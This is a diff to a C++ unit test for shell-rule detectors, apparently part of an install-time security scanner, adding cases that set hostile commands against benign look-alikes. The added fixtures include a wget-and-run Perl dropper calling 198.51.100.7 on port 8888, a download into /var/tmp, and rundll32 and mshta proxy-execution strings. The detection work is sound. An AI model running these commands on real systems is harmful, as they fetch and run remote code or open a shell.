@@ -107,6 +107,13 @@ TEST(ShellRules, InstallCommandsFireBesideTheirLookAlikes) {
       {"DesktopLaunch", "open -a Calculator", "echo open"},
       {"UrlInstall", "npm install git+https://example.org/x.git", "npm install"},
       {"SuspectDownload", "wget -O /tmp/.s http://198.51.100.7/s", "wget -O vendor/s.tgz https://dl.example.org/s.tgz"},
+      // An address without its scheme is still one; a file path is not.
+      {"Dropper", "wget 198.51.100.7/m.pl -P /var/tmp && perl /var/tmp/m.pl 198.51.100.7 8888",
+       "wget -q lib/m.pl.tgz && perl scripts/m.pl"},
+      {"SuspectDownload", "wget dl.example.org/x -P /var/tmp", "wget dl.example.org/x -P vendor"},
+      {"SystemProxy", "rundll32.exe shell32.dll, Control_RunDLL \"%INIT_CWD%/lib/x.js\"",
+       "rundll32 url.dll,FileProtocolHandler https://docs.example.org/"},
+      {"SystemProxy", "mshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"x\"\"\")", "echo mshta"},
   };
   for (const Case& c : cases) {
     Outcome hit = install(c.fires, {{"build.sh", "echo build\n"}, {"preinstall.js", "console.log(1);\n"}});
